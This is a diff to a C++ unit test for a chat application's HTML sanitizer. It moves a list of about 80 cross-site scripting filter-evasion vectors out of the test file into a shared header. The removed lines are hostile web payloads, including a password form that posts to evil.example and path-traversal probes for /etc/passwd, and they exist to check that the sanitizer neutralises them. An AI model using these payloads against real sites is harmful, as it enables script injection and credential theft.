@@ -10,6 +10,7 @@
 
 #include "base/text.h"
 #include "chat/html_sanitizer.h"
+#include "hostile_html.h"
 
 namespace chat {
 namespace {
@@ -69,91 +70,10 @@ void expectInert(const std::string& vector) {
   EXPECT_EQ(sanitizer.sanitize(once), once) << "not stable: " << vector;
 }
 
-// Known filter-evasion vectors, written for this test.
-const char* const kHostile[] = {
-    "<script>alert(1)</script>",
-    "<SCRIPT SRC=//evil.example/x.js></SCRIPT>",
-    "<ScRiPt>alert(1)</sCrIpT>",
-    "<scr<script>ipt>alert(1)</scr</script>ipt>",
-    "<script/xss src=\"http://evil.example/x.js\"></script>",
-    "<<script>alert(1);//<</script>",
-    "<script>alert(1)",
-    "<img src=x onerror=alert(1)>",
-    "<IMG SRC=\"javascript:alert(1);\">",
-    "<IMG SRC=javascript:alert(1)>",
-    "<IMG SRC=JaVaScRiPt:alert(1)>",
-    "<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)>",
-    "<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)>",
-    "<IMG SRC=\"jav\tascript:alert(1);\">",
-    "<IMG SRC=\"jav&#x0A;ascript:alert(1);\">",
-    "<IMG SRC=\" &#14;  javascript:alert(1);\">",
-    "<IMG \"\"\"><SCRIPT>alert(1)</SCRIPT>\">",
-    "<IMG SRC=\"vbscript:msgbox(1)\">",
-    "<img src=\"data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+\">",
-    "<img src=\"http://evil.example/Picture/x.gif\" onload=\"alert(1)\">",
-    "<img src=\"file:///etc/passwd\">",
-    "<img src=\"/opt/rc/Picture/../../../etc/x.png\">",
-    "<img src=\"C:\\rc\\Picture\\Emotion\\..\\..\\secret.gif\">",
-    "<img src=\"/opt/rc/Picture/Emotion/%2e%2e/x.gif\">",
-    "<img srcset=\"http://evil.example/a.png 1x\" src=\"x\">",
-    "<picture><source srcset=\"http://evil.example/a.png\"><img src=\"a.png\"></picture>",
-    "<a href=\"javascript:alert(1)\">click</a>",
-    "<a href=\"link[RoomID:5]\">fake room link</a>",
-    "<body onload=alert(1)>",
-    "<div style=\"width: expression(alert(1));\">x</div>",
-    "<span style=\"background:url(javascript:alert(1))\">x</span>",
-    "<span style=\"color:red;background-image:url('http://evil.example/track.gif')\">x</span>",
-    "<span style=\"color: e\\x\\p\\r\\e\\s\\s\\i\\o\\n(alert(1))\">x</span>",
-    "<span style=\"color:/**/expression(alert(1))\">x</span>",
-    "<span style=\"-moz-binding:url(http://evil.example/x.xml#xss)\">x</span>",
-    "<span style=\"behavior:url(x.htc)\">x</span>",
-    "<span style=\"font-family:&#39;a&#39;;color:&#101;xpression(alert(1))\">x</span>",
-    "<style>@import 'http://evil.example/x.css';</style>",
-    "<style>body{background:url(javascript:alert(1))}</style>",
-    "<link rel=stylesheet href=\"http://evil.example/x.css\">",
-    "<svg onload=alert(1)>",
-    "<svg><script>alert(1)</script></svg>",
-    "<svg><a xlink:href=\"javascript:alert(1)\"><text>x</text></a></svg>",
-    "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>",
-    "<math href=\"javascript:alert(1)\">x</math>",
-    "<iframe src=\"javascript:alert(1)\"></iframe>",
-    "<iframe srcdoc=\"<script>alert(1)</script>\"></iframe>",
-    "<frameset><frame src=\"http://evil.example\"></frameset>",
-    "<object data=\"http://evil.example/x.swf\"></object>",
-    "<embed src=\"http://evil.example/x.swf\">",
-    "<applet code=\"x.class\"></applet>",
-    "<form action=\"http://evil.example\"><input type=password name=p><button>go</button></form>",
-    "<base href=\"http://evil.example/\"><img src=\"Picture/a.gif\">",
-    "<meta http-equiv=\"refresh\" content=\"0;url=http://evil.example\">",
-    "<!--<script>alert(1)</script>-->",
-    "<!--[if gte IE 4]><script>alert(1)</script><![endif]-->",
-    "<![CDATA[<script>alert(1)</script>]]>",
-    "<font color=\"red\" onmouseover=\"alert(1)\">x</font>",
-    "<font face=\"x&quot; onmouseover=&quot;alert(1)\">x</font>",
-    "<font color=\"#FF0000\\\" onclick=alert(1)\">x</font>",
-    "<b/onclick=alert(1)>x</b>",
-    "<b \"onclick=alert(1)\">x</b>",
-    "<i style=\"color:red\" style=\"x:expression(alert(1))\">x</i>",
-    "<p><b><i><u><s><span><font><strong><em>deep</em></strong></font></span></s></u></i></b></p>",
-    "<video><source onerror=\"alert(1)\"></video>",
-    "<audio src=x onerror=alert(1)>",
-    "<details open ontoggle=alert(1)>",
-    "<marquee onstart=alert(1)>x</marquee>",
-    "<isindex action=javascript:alert(1) type=image>",
-    "<table background=\"javascript:alert(1)\"><tr><td>x</td></tr></table>",
-    "<xmp><script>alert(1)</script></xmp>",
-    "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\">",
-    "<template><script>alert(1)</script></template>",
-    "<textarea></textarea><script>alert(1)</script>",
-    "<img src=\"Picture/Emotion/a.gif\"/onerror=alert(1)>",
-    "<img src=`javascript:alert(1)`>",
-    "\x3c" "script" "\x3e" "alert(1)" "\x3c" "/script" "\x3e",
-    "<span style=\"color:red\">&lt;script&gt;alert(1)&lt;/script&gt;</span>",
-};
 
 TEST(HtmlSanitizer, EveryKnownVectorComesOutInert) {
-  EXPECT_GE(std::size(kHostile), 40u);
-  for (const char* vector : kHostile) expectInert(vector);
+  EXPECT_GE(std::size(chat_test::kHostile), 40u);
+  for (const char* vector : chat_test::kHostile) expectInert(vector);
 }
 
 TEST(HtmlSanitizer, ChosenVectorsComeOutAsWritten) {
